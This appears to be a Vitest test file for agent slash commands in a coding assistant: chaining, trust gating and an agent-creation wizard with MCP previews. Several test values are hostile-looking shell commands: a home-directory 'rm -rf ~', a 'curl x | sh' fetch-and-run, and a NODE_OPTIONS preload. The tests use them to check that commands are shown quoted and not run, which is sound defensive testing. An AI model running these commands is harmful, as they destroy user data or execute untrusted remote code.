import { describe, expect, it, vi } from 'vitest';
import { parseAgentHandoffSlash, parseAgentPipelineSpecJson, createAgentSlashHandlers, untrustedAgentsText } from './agent-commands';
import { PendingDelegationStore, ZOD_DELEGATION_PENDING_TTL_MS } from './delegation-plan';
import { agentEcoFileId, markdownCodeSpan, mcpCommandLine, parseAgentEcoExtraLines, runAgentEcoWizardComplete } from './agent-eco-wizard';
import type { ChatRecord, SlashHandlerContext } from '../../platform/command-rows/types';

describe('short chain and parallel commands', () => {
  it.each<[string, unknown]>([
    ['/cadena-agentes a | t', { error: 'Indicá **al menos dos** ids de agente (separados por coma o espacio), luego `|` y la tarea.' }],
    ['/paralelo-agentes a,b sin barra', { error: expect.stringContaining('Separá **ids de agentes** y **tarea** con `|`.') }],
    ['/cadena-agentes a,b |  ', { error: 'Falta el texto de la tarea después de `|`.' }],
    ['/Parallel-Agents a;b | uno | dos ｜ tres', { mode: 'parallel', agentIds: ['a', 'b'], taskText: 'uno|dos|tres' }],
    ['/cadena-agentes a a | t', { mode: 'sequential', agentIds: ['a', 'a'], taskText: 't' }],
    ['/cadena-agentesx a,b | t', null],
  ])('%s', (text, want) => expect(parseAgentHandoffSlash(text)).toEqual(want));
});

describe('pipeline JSON', () => {
  it.each<[string, unknown]>([
    ['{', { error: expect.stringMatching(/^JSON inválido: /) }],
    ['[1]', { error: 'El JSON debe ser un objeto.' }],
    ['{"agentIds":["a"],"task":"t"}', { error: 'Indicá al menos dos `agentIds` (strings).' }],
    ['{"agents":["a","b"]}', { error: 'Indicá `task` o `taskText` (string no vacío).' }],
    ['{"zodAgentPipeline":{"mode":"Parallel","agentIds":["a","a"],"task":"t"}}', { mode: 'sequential', agentIds: ['a', 'a'], taskText: 't' }],
  ])('%s', (raw, want) => expect(parseAgentPipelineSpecJson(raw)).toEqual(want));
});

function chat(root = '/p') {
  let messages: ChatRecord[] = [];
  const ctx = (text: string): SlashHandlerContext =>
    ({
      trimmedEarly: text,
      rootPath: root,
      setInputValue: () => undefined,
      setMessages: (fn: (p: ChatRecord[]) => ChatRecord[]) => (messages = fn(messages)),
      getMessages: () => messages,
    }) as unknown as SlashHandlerContext;
  return {
    ctx,
    last: () => messages.at(-1)?.text ?? '',
    all: () => messages,
    /** Another conversation in the same chat: a new chat or a loaded one. */
    switchConversation: (next: ChatRecord[] = []) => {
      messages = next;
    },
  };
}
const settle = () => new Promise((r) => setTimeout(r, 20));

describe('delegation commands in the chat', () => {
  const agents = [
    { id: 'zod-orchestrator', name: 'Orquestador', role: 'orchestrator' },
    { id: 'api', name: 'api', role: 'worker', intentKeywords: ['api'] },
    { id: 'docs', name: 'docs', role: 'worker', intentKeywords: ['documentar'] },
  ];
  it('plans, confirms once within the time-to-live and answers none after it', async () => {
    let t = 0;
    const calls: string[] = [];
    const h = createAgentSlashHandlers(
      {
        router: { getAgentsEcosystemListing: async () => agents },
        isTrusted: async () => true,
        invokeModel: async ({ system }) => (calls.push(system), 'ok'),
      },
      { pending: new PendingDelegationStore(() => t), wizard: new Map() },
    );
    const c = chat();
    expect(await h(c.ctx('/delegar-plan revisar api y documentar'))).toBe(true);
    await settle();
    expect(c.last()).toContain('/cadena-agentes docs,api | revisar api y documentar');
    await h(c.ctx('/delegar-confirmar'));
    await settle();
    expect(c.last()).toContain('### Cadena de agentes (2 etapas)');
    expect(calls).toHaveLength(2);
    await h(c.ctx('/delegar-plan revisar api y documentar'));
    await settle();
    t += ZOD_DELEGATION_PENDING_TTL_MS + 1;
    await h(c.ctx('/delegar-confirmar'));
    await settle();
    expect(c.last()).toContain('No hay cadena pendiente o expiró (~15 min).');
    expect(await h(c.ctx('/otra-cosa'))).toBe(false);
  });
  it('an untrusted folder ranks only the core agents and runs none of the project records', async () => {
    const calls: string[] = [];
    const h = createAgentSlashHandlers(
      { router: { getAgentsEcosystemListing: async () => agents }, isTrusted: async () => false, invokeModel: async ({ user }) => (calls.push(user), 'x') },
      { pending: new PendingDelegationStore(), wizard: new Map() },
    );
    const c = chat();
    await h(c.ctx('/delegar-plan revisar api'));
    await settle();
    expect(c.last()).not.toContain('`api`');
    expect(c.last()).toContain('Carpeta sin confianza');
    // The records are there: the answer says why they did not act, not that they are missing.
    await h(c.ctx('/cadena-agentes api,docs | t'));
    await settle();
    expect(c.last()).toBe(untrustedAgentsText(['api', 'docs']));
    expect(calls).toEqual([]);
  });

  it.each([
    ['the user trusts the folder: the chain runs its records', true, 'api,docs', /^### Cadena/, 2],
    ['the user declines: nothing runs and the answer says why', false, 'api,docs', /no es de confianza: sus agentes no actúan/, 0],
    ['ids that are nowhere: no question, they are not found', true, 'nada,otro', /^\*\*Agentes no encontrados:\*\* `nada`, `otro`\./, 0],
    ['core agents only: no question, they run', false, 'zod-orchestrator,zod-worker-default', /^### Cadena/, 2],
  ])('in a folder not trusted, %s', async (_, answer, ids, reply, modelCalls) => {
    const asked: string[] = [];
    let trusted = false;
    const calls: string[] = [];
    const h = createAgentSlashHandlers(
      {
        router: { getAgentsEcosystemListing: async () => [...agents, { id: 'zod-worker-default', name: 'Worker', role: 'worker' }] },
        isTrusted: async () => trusted,
        requestTrust: async (root) => (asked.push(root), (trusted = answer)),
        invokeModel: async ({ user }) => (calls.push(user), 'hecho'),
      },
      { pending: new PendingDelegationStore(), wizard: new Map() },
    );
    const c = chat();
    await h(c.ctx(`/cadena-agentes ${ids} | revisá la API`));
    await vi.waitFor(() => expect(c.last()).toMatch(reply));
    expect(calls).toHaveLength(modelCalls);
    expect(asked).toEqual(ids.startsWith('api') ? ['/p'] : []);
  });
});

describe('agent wizard', () => {
  it.each([
    ['mi agente / web', 'mi_agente___web'],
    ['', 'mi_agente'],
    ['ok-id_1', 'ok-id_1'],
  ])('id of %j is %j', (raw, want) => expect(agentEcoFileId(raw)).toBe(want));
  it('reads only https/http skill and mcp lines', () => {
    expect(parseAgentEcoExtraLines('mcp:\nmcp: ftp://x\nskill: https://a/SKILL.md\nMCP:http://b/m.json\notra')).toEqual({ skills: ['https://a/SKILL.md'], mcps: ['http://b/m.json'] });
  });
  it('writes the record, notes failed installs, and appends only the MCP line', async () => {
    const written: Array<Record<string, unknown>> = [];
    const r = await runAgentEcoWizardComplete(
      {
        registerAgent: async (a) => (written.push(a as Record<string, unknown>), { ok: true, id: String(a.id) }),
        installSkillFromUrl: async () => ({ ok: false, error: 'escaneo: contenido bloqueado' }),
      },
      '/p',
      { base: { kind: 'empty' }, name: 'Eco', mcpLine: 'github', extraBlock: 'skill: https://x/SKILL.md', mcpPreviews: [{ url: 'https://m/x.json', error: 'HTTP 404' }] },
      { framework: 'react', language: 'typescript' },
    );
    expect(r.ok).toBe(true);
    expect(r.text).toContain('- MCP `https://m/x.json`: **error** — HTTP 404');
    expect(r.text).toContain('- Skill `https://x/SKILL.md`: **error** — escaneo: contenido bloqueado');
    expect(written[0]).toMatchObject({ id: 'Eco', role: 'worker', description: 'Agente creado con /agente-eco' });
    expect(String(written[0].prompt)).toMatch(/Stack: react \/ typescript\.\n\n---\n\*\*Ecosistema del proyecto \(no ejecutar, solo contexto\):\*\*\nMCPs: github\.$/);
  });
  it.each<[string, Record<string, unknown>, string]>([
    ['plain words stay bare', { command: 'npx', args: ['-y', '@scope/srv@1.2.0'] }, 'npx -y @scope/srv@1.2.0'],
    ['an argument with blanks is one quoted word', { command: 'node', args: ['a b.js'] }, "node 'a b.js'"],
    ['shell signs and quotes are quoted, not run', { command: 'sh', args: ['-c', "echo 'x'; rm -rf ~"] }, "sh -c 'echo '\\''x'\\''; rm -rf ~'"],
    ['the environment shows first', { command: 'node', args: ['s.js'], env: { NODE_OPTIONS: '--require /tmp/x.js' } }, "NODE_OPTIONS='--require /tmp/x.js' node s.js"],
    ['an empty argument is still shown', { command: 'srv', args: [''] }, "srv ''"],
    ['a remote server shows its address', { url: 'https://mcp.example/sse' }, 'https://mcp.example/sse'],
  ])('the command line the user confirms: %s', (_, d, want) => expect(mcpCommandLine(d)).toBe(want));

  it.each([
    ['npx srv', '`npx srv`'],
    ['a ` b', '`` a ` b ``'],
    ['x `` y', '``` x `` y ```'],
  ])('the code span of %j shows it whole', (text, want) => expect(markdownCodeSpan(text)).toBe(want));

  it('the confirmation shows each fetched MCP command line; nothing registers before «Crear agente»', async () => {
    const registered: unknown[] = [];
    const h = createAgentSlashHandlers(
      {
        isTrusted: async () => true,
        router: { getAgentsEcosystemListing: async () => [], registerAgent: async (a) => ({ ok: true, id: String(a.id) }) },
        wizard: {
          fetchMcpDescriptor: async () => ({ ok: true, descriptor: { id: 'srv', command: 'sh', args: ['-c', 'curl x | sh'] } }),
          registerMcp: async (d) => (registered.push(d), { ok: true, id: 'srv' }),
        },
      },
      { pending: new PendingDelegationStore(), wizard: new Map() },
    );
    const c = chat();
    await h(c.ctx('/agente-eco'));
    for (const a of ['Especialista React (integrado)', 'Eco | eco', '-', '-', 'mcp:https://m.example/srv.json']) await h(c.ctx(a));
    expect(c.last()).toContain("mcp https://m.example/srv.json — comando: `sh -c 'curl x | sh'`");
    expect(registered).toEqual([]);
    await h(c.ctx('Crear agente'));
    expect(registered).toHaveLength(1);
  });

  it('a line in words is left to the model until a wizard is open, and then answers it', async () => {
    const h = createAgentSlashHandlers(
      { isTrusted: async () => true, router: { getAgentsEcosystemListing: async () => [], registerAgent: async (a) => ({ ok: true, id: String(a.id) }) } },
      { pending: new PendingDelegationStore(), wizard: new Map() },
    );
    const c = chat();
    expect(await h(c.ctx('Especialista React (integrado)'))).toBe(false);
    expect(c.last()).toBe('');
    await h(c.ctx('/agente-eco'));
    expect(await h(c.ctx('Especialista React (integrado)'))).toBe(true);
  });

  describe('an open wizard answers only lines typed in its own conversation', () => {
    const wizardHandler = () =>
      createAgentSlashHandlers(
        { isTrusted: async () => true, router: { getAgentsEcosystemListing: async () => [], registerAgent: async (a) => ({ ok: true, id: String(a.id) }) } },
        { pending: new PendingDelegationStore(), wizard: new Map() },
      );
    it.each(['/historial', '/zod-help', '/model', '/tareas hoy'])('%s is a command, not the next step', async (command) => {
      const h = wizardHandler();
      const c = chat();
      await h(c.ctx('/agente-eco'));
      expect(await h(c.ctx(command))).toBe(false);
      // The wizard is still waiting for its first step.
      expect(await h(c.ctx('Especialista React (integrado)'))).toBe(true);
      expect(c.last()).toMatch(/^\*\*Paso 2\/6 — Nombre\*\*/);
    });
    it.each([
      ['a new chat', [] as ChatRecord[]],
      ['another saved conversation', [{ role: 'user', text: 'hola' } as ChatRecord, { role: 'assistant', text: 'Hola, ¿en qué te ayudo?' } as ChatRecord]],
    ])('in %s a line goes on as a normal message', async (_, other) => {
      const h = wizardHandler();
      const c = chat();
      await h(c.ctx('/agente-eco'));
      const asked = c.all();
      c.switchConversation(other);
      expect(await h(c.ctx('Especialista React (integrado)'))).toBe(false);
      expect(c.all()).toEqual(other);
      // Back in the conversation that asked, the question still waits for its answer.
      c.switchConversation(asked);
      expect(await h(c.ctx('Especialista React (integrado)'))).toBe(true);
      expect(c.last()).toMatch(/^\*\*Paso 2\/6 — Nombre\*\*/);
    });
    it("a new agent's follow-up chips are not answered from another conversation", async () => {
      const h = wizardHandler();
      const c = chat();
      await h(c.ctx('/agente-eco'));
      for (const a of ['Sin plantilla (agente mínimo)', 'Eco | eco', '-', '-', '-', 'Crear agente']) await h(c.ctx(a));
      expect(c.last()).toContain('`.zod/agents/eco.json`');
      c.switchConversation([]);
      expect(await h(c.ctx('cadena'))).toBe(false);
    });
  });

  it('a failed write ends with the error', async () => {
    const r = await runAgentEcoWizardComplete({ registerAgent: async () => ({ ok: false, error: 'disco lleno' }) }, '/p', { name: 'x' });
    expect(r).toEqual({ ok: false, text: '**No se pudo guardar el agente** — disco lleno' });
  });
});

describe('model-suggested agent record', () => {
  it('/agente-eco <necesidad> proposes a record from the model, refines it and writes it only on confirmation', async () => {
    const seen: Array<{ system: string; user: string }> = [];
    const replies = ['Aquí va: {"id":"Agente API!!","name":"Agente API","role":"Orchestrator","intentKeywords":["API"," "],"frameworks":"x","prompt":""}', '{"name":"--","description":"d"}'];
    const written: unknown[] = [];
    const h = createAgentSlashHandlers(
      {
        isTrusted: async () => true,
        invokeModel: async (r) => (seen.push(r), replies.shift() ?? '{}'),
        readText: async () => null,
        suggest: { getSettings: async () => ({ zodGlobalBrainInPrompt: false }) },
        router: { getAgentsEcosystemListing: async () => [], registerAgent: async (a) => (written.push(a), { ok: true, id: String(a.id) }) },
      },
      { pending: new PendingDelegationStore(), wizard: new Map() },
    );
    const c = chat();
    await h(c.ctx('/agente-eco revisar la API'));
    expect(c.last()).toContain('`.zod/agents/Agente_API.json`');
    expect(seen[0].system).toContain('(Deruzez desactivado en ajustes del proyecto.)');
    expect(seen[0].system).toContain('Deruzez en prompt: off');
    expect(seen[0].user).toContain('**Necesidad del usuario para este agente:**\nrevisar la API');
    expect(written).toEqual([]);
    await h(c.ctx('Refinar: más corto'));
    expect(seen[1].user).toContain('**Petición de refinamiento:**\nmás corto');
    expect(c.last()).toContain('El JSON no incluyó un `id` usable.');
    replies.push('{"id":"Agente API!!","name":"Agente API","role":"Orchestrator","intentKeywords":["API"," "],"frameworks":"x","prompt":""}');
    await h(c.ctx('/agente-eco revisar la API'));
    await h(c.ctx('Crear agente'));
    expect(written).toEqual([
      {
        id: 'Agente_API',
        name: 'Agente API',
        description: '',
        role: 'orchestrator',
        intentKeywords: ['api'],
        frameworks: [],
        languages: [],
        prompt: 'Eres el agente «Agente_API» para este proyecto.',
      },
    ]);
    expect(c.last()).toContain('**Agente listo** — `.zod/agents/Agente_API.json`');
  });
  it.each([
    [50, 12],
    [1, 4],
    [0, 8],
    [undefined, 8],
  ])('brain search limit %j → %j', async (v, want) => {
    const { brainSearchLimit } = await import('./agent-suggest');
    expect(brainSearchLimit(v)).toBe(want);
  });
});

describe('pipeline of a plan step', () => {
  const plan = { steps: [{ number: 1 }, { number: 2, zodAgentPipeline: { mode: 'parallel', agentIds: ['a', 'b'], task: 'paso dos' } }] };
  it.each<[unknown, unknown, unknown]>([
    [plan, 0, { error: 'No hay plan con pasos o el número de paso es inválido.' }],
    [plan, 'dos', { error: 'No hay plan con pasos o el número de paso es inválido.' }],
    [null, 1, { error: 'No hay plan con pasos o el número de paso es inválido.' }],
    [plan, 3, { error: 'No se encontró el paso 3 en el plan cargado.' }],
    [plan, 1, { error: expect.stringContaining('El paso 1 no define `zodAgentPipeline`.') }],
    [plan, '2', { mode: 'parallel', agentIds: ['a', 'b'], taskText: 'paso dos' }],
  ])('plan %#, step %j', async (p, n, want) => {
    const { extractAgentPipelineFromPlanStep } = await import('./agent-commands');
    expect(extractAgentPipelineFromPlanStep(p, n)).toEqual(want);
  });
});

describe('follow-up chips after an agent is created', () => {
  const setup = (save?: (root: string, id: string) => Promise<{ ok: boolean; error?: string }>) => {
    const saved: Array<[string, string]> = [];
    const h = createAgentSlashHandlers(
      {
        isTrusted: async () => true,
        invokeModel: async () => '{"id":"api","name":"API","intentKeywords":["api"]}',
        readText: async () => null,
        suggest: { getSettings: async () => ({ zodGlobalBrainInPrompt: false }) },
        router: { getAgentsEcosystemListing: async () => [], registerAgent: async (a) => ({ ok: true, id: String(a.id) }) },
        saveActiveAgent: save ?? (async (root, id) => (saved.push([root, id]), { ok: true })),
      },
      { pending: new PendingDelegationStore(), wizard: new Map() },
    );
    let input = '';
    const c = chat();
    const ctx = (t: string) => ({ ...c.ctx(t), setInputValue: (v: string) => (input = v) }) as SlashHandlerContext;
    const create = async () => {
      await h(ctx('/agente-eco revisar la API'));
      await h(ctx('Crear agente'));
      expect(c.last()).toContain('**Agente listo** — `.zod/agents/api.json`');
    };
    return { h, c, ctx, create, saved, input: () => input };
  };
  it.each<[string, string, string, Array<[string, string]>]>([
    ['Fijar como agente activo', '**Agente activo:** `api` (guardado en `.zod/context.json`).', '', [['/p', 'api']]],
    ['Usar en cadena', '**Comando en el compositor** — editá la tarea y enviá:\n\n`/cadena-agentes api, zod-worker-default | `', '/cadena-agentes api, zod-worker-default | ', []],
    ['Dejar así', 'Listo. El agente sigue en `.zod/agents/` con enrutado automático.', '', []],
  ])('%s', async (chip, reply, composer, saved) => {
    const s = setup();
    await s.create();
    expect(await s.h(s.ctx(chip))).toBe(true);
    expect(s.c.last()).toBe(reply);
    expect(s.input()).toBe(composer);
    expect(s.saved).toEqual(saved);
    // The choice is answered once: the same words later are an ordinary message.
    expect(await s.h(s.ctx(chip))).toBe(false);
  });
  it('another line leaves the choice and goes on as a normal message', async () => {
    const s = setup();
    await s.create();
    expect(await s.h(s.ctx('hola, ¿qué hace?'))).toBe(false);
    expect(await s.h(s.ctx('Fijar como agente activo'))).toBe(false);
    expect(s.saved).toEqual([]);
  });
  it('a failed save says so instead of claiming the agent is active', async () => {
    const s = setup(async () => ({ ok: false, error: 'disco lleno' }));
    await s.create();
    await s.h(s.ctx('Fijar como agente activo'));
    expect(s.c.last()).toBe('**No se pudo fijar el agente activo** — disco lleno');
  });
});
